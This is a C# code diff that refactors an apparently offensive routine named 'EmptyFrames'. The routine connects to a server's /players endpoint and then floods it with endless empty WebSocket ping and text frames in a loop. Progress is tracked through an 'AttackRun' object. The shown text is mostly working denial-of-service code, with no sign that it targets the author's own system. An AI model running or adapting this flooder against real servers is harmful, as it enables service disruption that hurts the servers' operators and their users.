@@ -17,11 +17,10 @@ static class EmptyFrames
         [.. Enumerable.Repeat<byte[]>([0x89, 0x80, 0, 0, 0, 0, 0x81, 0x80, 0, 0, 0, 0], Count / 2)
             .SelectMany(static pair => pair)];
 
-    /// <returns>number of frames sent</returns>
-    public static async Task<long> Send(Uri server, IPAddress ipAddress, CancellationToken end)
+    public static async Task Send(Uri server, IPAddress ipAddress, AttackRun run)
     {
         using var client = new TcpClient();
-        await client.ConnectAsync(server.Host, server.Port, end);
+        await client.ConnectAsync(server.Host, server.Port, run.End);
         var stream = client.GetStream();
         string request = $"""
             GET /players HTTP/1.1
@@ -34,18 +33,16 @@ static class EmptyFrames
 
 
             """.ReplaceLineEndings("\r\n");
-        await stream.WriteAsync(Encoding.ASCII.GetBytes(request), end);
+        await stream.WriteAsync(Encoding.ASCII.GetBytes(request), run.End);
         var reading = stream.CopyToAsync(Stream.Null, CancellationToken.None);
-        long sentFrames = 0;
         try
         {
-            while (!end.IsCancellationRequested && !reading.IsCompleted)
+            while (!run.IsOver && !reading.IsCompleted)
             {
-                await stream.WriteAsync(frames, end);
-                sentFrames += Count;
+                await stream.WriteAsync(frames, run.End);
+                run.AddAccepted(Count);
             }
         }
         catch (Exception exception) when (exception is IOException or OperationCanceledException) { }
-        return sentFrames;
     }
 }
